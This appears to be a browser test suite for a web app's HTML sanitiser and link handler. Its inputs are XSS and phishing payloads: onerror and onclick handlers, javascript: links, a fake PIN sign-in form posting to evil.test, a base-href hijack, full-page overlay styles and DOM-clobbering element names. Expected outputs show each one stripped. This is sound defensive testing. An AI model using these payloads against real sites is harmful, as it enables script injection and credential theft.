// The sanitiser and the delegated link handler, run in a real browser: the module is bundled
// as it is and loaded into a blank page, so what is checked is the browser's own DOM at work.
import { build } from 'esbuild';
import { chromium, type Browser, type Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { findChromium } from './findChromium.mjs';
import { contentSecurityPolicy } from '../scripts/buildFacts';

let browser: Browser;
let page: Page;
const consoleReports: string[] = [];
const pageErrors: string[] = [];

declare global {
  interface Window {
    safe: typeof import('../src/core/safeHtml') & typeof import('../src/core/sanitizer');
    opened: string[][];
    violations: string[];
  }
}

const ORIGIN = 'http://app.test';

beforeAll(async () => {
  const bundle = await build({
    stdin: {
      contents: "import * as s from './src/core/safeHtml'; import * as z from './src/core/sanitizer'; window.safe = { ...s, ...z };",
      resolveDir: process.cwd(),
      loader: 'ts',
    },
    bundle: true,
    format: 'iife',
    write: false,
    logLevel: 'silent',
  });
  browser = await chromium.launch({ executablePath: findChromium()!, args: ['--disable-gpu'] });
  page = await browser.newPage();
  page.on('pageerror', (err) => pageErrors.push(err.message));
  page.on('console', (m) => {
    if (m.type() === 'error' || m.type() === 'warning') consoleReports.push(m.text());
  });
  // The page carries the app's own policy, so what the policy reports is seen here too.
  await page.route(ORIGIN + '/**', (route) =>
    route.request().url().endsWith('/safe.js')
      ? route.fulfill({ contentType: 'text/javascript', body: bundle.outputFiles[0]!.text })
      : route.fulfill({
          contentType: 'text/html',
          headers: { 'content-security-policy': contentSecurityPolicy([], []) },
          body: '<html><body><div id="host"></div><a id="own" href="https://own.example/">own</a><script src="/safe.js"></script></body></html>',
        }),
  );
  await page.goto(ORIGIN + '/page/');
  await page.evaluate(() => {
    window.opened = [];
    window.violations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.violations.push(`${e.violatedDirective} ${e.blockedURI}`));
    window.safe.setExternalOpener((url, kind) => window.opened.push([url, kind]));
    window.safe.installSafeLinkHandler(document);
  });
});

// This page is not the harness's, so it checks its own page errors the same way.
afterEach(() => {
  const errors = pageErrors.splice(0);
  if (errors.length) throw new Error(`Uncaught page errors:\n${errors.join('\n')}`);
});

afterAll(async () => {
  await browser?.close();
});

describe('sanitising server markup', () => {
  it.each([
    ['<img src=x onerror="window.pwned=1">', '<img src="x" alt="">'],
    ['<p onclick="window.pwned=1">Hi<script>window.pwned=1</script></p>', '<p>Hi</p>'],
    ['<a href="javascript:window.pwned=1">x</a>', '<a>x</a>'],
    ['<svg><foreignObject><iframe src="javascript:1"></iframe></foreignObject></svg>', '<svg></svg>'],
    ['<a href="https://e.org" target="_blank">go</a>', '<a href="https://e.org" target="_blank" data-cx-link="" rel="noopener noreferrer">go</a>'],
    ['<a href="https://e.org" rel="opener">go</a>', '<a href="https://e.org" rel="noopener noreferrer" data-cx-link="">go</a>'],
    ['<b>Bold</b> &amp; a < b', '<b>Bold</b> &amp; a &lt; b'],
    ['', ''],
    // A fake sign-in: the form and its controls go, their words stay.
    [
      '<form action="https://evil.test/steal" method="get"><label>PIN</label><input name="pin"><button formaction="https://evil.test/">Sign in</button></form>',
      '<label>PIN</label>Sign in',
    ],
    ['<select><option>One</option></select><textarea>Note</textarea><fieldset><legend>L</legend>x</fieldset>', 'OneNoteLx'],
    ['<style>body{display:none}</style><p>Hi</p>', '<p>Hi</p>'],
    ['<dialog open>Over the page</dialog>', 'Over the page'],
    ['<div popover>Top layer</div>', '<div>Top layer</div>'],
    // Styles that lift content out of its box go; ordinary formatting stays.
    [
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff;color:red">Cover</div>',
      '<div style="background: rgb(255, 255, 255); color: red;">Cover</div>',
    ],
    ['<p style="position: absolute !important; top: 0; left: 0">A</p>', '<p>A</p>'],
    ['<p style="position:sticky;transform:translateY(-200px);scale:4">S</p>', '<p>S</p>'],
    [
      '<p style="position:relative;font-weight:bold;margin:4px;text-align:center">R</p>',
      '<p style="position:relative;font-weight:bold;margin:4px;text-align:center">R</p>',
    ],
    ['<svg style="position:fixed;top:0"><rect width="4" height="4"></rect></svg>', '<svg><rect width="4" height="4"></rect></svg>'],
    // No element can take the name of a page global.
    ['<img name="MemberSSO" src="x"><p id="entryCode">E</p>', '<img src="x" name="user-content-MemberSSO" alt=""><p id="user-content-entryCode">E</p>'],
    ['<form name="getElementById"></form><img name="cookie">', '<img name="user-content-cookie" alt="">'],
    // Every link-bearing element is marked for the one handler.
    ['<svg><a href="https://e.org/s"><text>s</text></a></svg>', '<svg><a href="https://e.org/s" data-cx-link="" rel="noopener noreferrer"><text>s</text></a></svg>'],
    [
      '<svg><a xlink:href="https://e.org/x"><text>x</text></a></svg>',
      '<svg><a xlink:href="https://e.org/x" data-cx-link="" rel="noopener noreferrer"><text>x</text></a></svg>',
    ],
    [
      '<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://e.org/a"></map>',
      '<img src="m.png" usemap="#user-content-m" alt=""><map name="user-content-m"><area shape="rect" coords="0,0,9,9" href="https://e.org/a" data-cx-link="" rel="noopener noreferrer"></map>',
    ],
  ])('%s', async (input, expected) => {
    const out = await page.evaluate((html) => window.safe.sanitizeHtml(html), input);
    expect(out).toBe(expected);
  });

  it('trustAsHtml goes through the same sanitiser', async () => {
    const out = await page.evaluate(() => window.safe.trustAsHtml('<iframe src="//evil"></iframe><i>ok</i>'));
    expect(out).toBe('<i>ok</i>');
  });

  it('runs no code when the markup is drawn', async () => {
    const pwned = await page.evaluate(async () => {
      const host = document.getElementById('host')!;
      host.innerHTML = window.safe.sanitizeHtml('<img src="data:," onerror="window.pwned=1"><details open ontoggle="window.pwned=1">');
      // The events a kept handler would have run on; a handler in the markup runs before ours.
      const fired = (el: Element | null, type: string) => new Promise((r) => el!.addEventListener(type, r, { once: true }));
      await Promise.all([fired(host.querySelector('img'), 'error'), fired(host.querySelector('details'), 'toggle')]);
      return (window as unknown as { pwned?: number }).pwned ?? 0;
    });
    expect(pwned).toBe(0);
  });

  // Every case above went through the same page, so its console holds their reports too.
  it('parses without a single policy report, so real reports stand out', async () => {
    const out = await page.evaluate(async () => {
      window.violations = [];
      const html = window.safe.sanitizeHtml(
        '<base href="https://evil.test/"><img src="x" onerror="alert(1)"><p onclick="alert(2)" style="color:red">Hi</p><svg onload="alert(3)"></svg>',
      );
      const host = document.getElementById('host')!;
      host.innerHTML = html;
      // Once the picture has failed, a kept handler would have been refused. Reports come in the
      // order they were made, so a refusal made on purpose and seen last is behind every other.
      await new Promise((r) => host.querySelector('img')!.addEventListener('error', r, { once: true }));
      const marker = new Promise<void>((r) =>
        document.addEventListener('securitypolicyviolation', function seen(e) {
          if (e.blockedURI !== 'eval') return;
          document.removeEventListener('securitypolicyviolation', seen);
          r();
        }),
      );
      try {
        (0, eval)('0');
      } catch {
        // Refused, as the policy says.
      }
      await marker;
      return { html, violations: window.violations.filter((v) => !v.endsWith(' eval')) };
    });
    expect(out.html).toBe('<img src="x" alt=""><p style="color:red">Hi</p><svg></svg>');
    expect(out.violations).toEqual([]);
    expect(consoleReports).toEqual([]);
  });
});

describe('links inside server markup', () => {
  async function clickAll(html: string, ids: string[]) {
    return page.evaluate(
      ([html, ids]) => {
        window.opened = [];
        const host = document.getElementById('host')!;
        host.innerHTML = window.safe.sanitizeHtml(html);
        const outcome: Record<string, boolean> = {};
        for (const id of ids) {
          const el = document.getElementById('user-content-' + id)!;
          // A component on the way up that stops the click must not let the link navigate.
          el.parentElement!.addEventListener('click', (e) => e.stopPropagation(), { once: true });
          const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
          (el.firstElementChild ?? el).dispatchEvent(ev);
          outcome[id] = ev.defaultPrevented;
        }
        return { opened: window.opened, outcome };
      },
      [html, ids] as const,
    );
  }

  it('opens http(s), tel:, mailto: and the own origin through the opener and nothing else', async () => {
    const result = await clickAll(
      '<a id="w" href="https://e.org/x">w</a><a id="t" href="tel:+27123">t</a><a id="m" href="mailto:a@b.c">m</a>' +
        '<a id="f" href="ftp://e.org/">f</a><a id="r" href="/api/v8/files/f1/download?sas=1">r</a><a id="d" href="doc.pdf">d</a>' +
        '<a id="p" href="//evil.test/x">p</a><a id="h" href="#/app/home">h</a>',
      ['w', 't', 'm', 'f', 'r', 'd', 'p', 'h'],
    );
    expect(result.opened).toEqual([
      ['https://e.org/x', 'web'],
      ['tel:+27123', 'tel'],
      ['mailto:a@b.c', 'mailto'],
      // Same-origin relative links (the file service's file links on the web) open in a new window.
      [ORIGIN + '/api/v8/files/f1/download?sas=1', 'web'],
      [ORIGIN + '/page/doc.pdf', 'web'],
    ]);
    // Nothing but in-app hash links keeps its default, so nothing navigates the app away.
    expect(result.outcome).toEqual({ w: true, t: true, m: true, f: true, r: true, d: true, p: true, h: false });
  });

  it('catches SVG links and image-map areas as well', async () => {
    const result = await clickAll(
      '<svg><a id="s" href="https://e.org/s"><text>s</text></a><a id="x" xlink:href="https://e.org/x"><text>x</text></a>' +
        '<a id="j" href="ftp://e.org/"><text>j</text></a></svg>' +
        '<img src="data:," usemap="#m"><map name="m"><area id="a" shape="rect" coords="0,0,9,9" href="https://e.org/a"></map>',
      ['s', 'x', 'j', 'a'],
    );
    expect(result.opened).toEqual([
      ['https://e.org/s', 'web'],
      ['https://e.org/x', 'web'],
      ['https://e.org/a', 'web'],
    ]);
    expect(result.outcome).toEqual({ s: true, x: true, j: true, a: true });
  });

  it('leaves app-owned links outside server markup alone', async () => {
    const prevented = await page.evaluate(() => {
      window.opened = [];
      const own = document.getElementById('own')!;
      let defaultPrevented: boolean | null = null;
      own.addEventListener('click', (e) => {
        defaultPrevented = e.defaultPrevented;
        e.preventDefault();
      }, { once: true });
      own.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      return { defaultPrevented, opened: window.opened };
    });
    expect(prevented).toEqual({ defaultPrevented: false, opened: [] });
  });
});
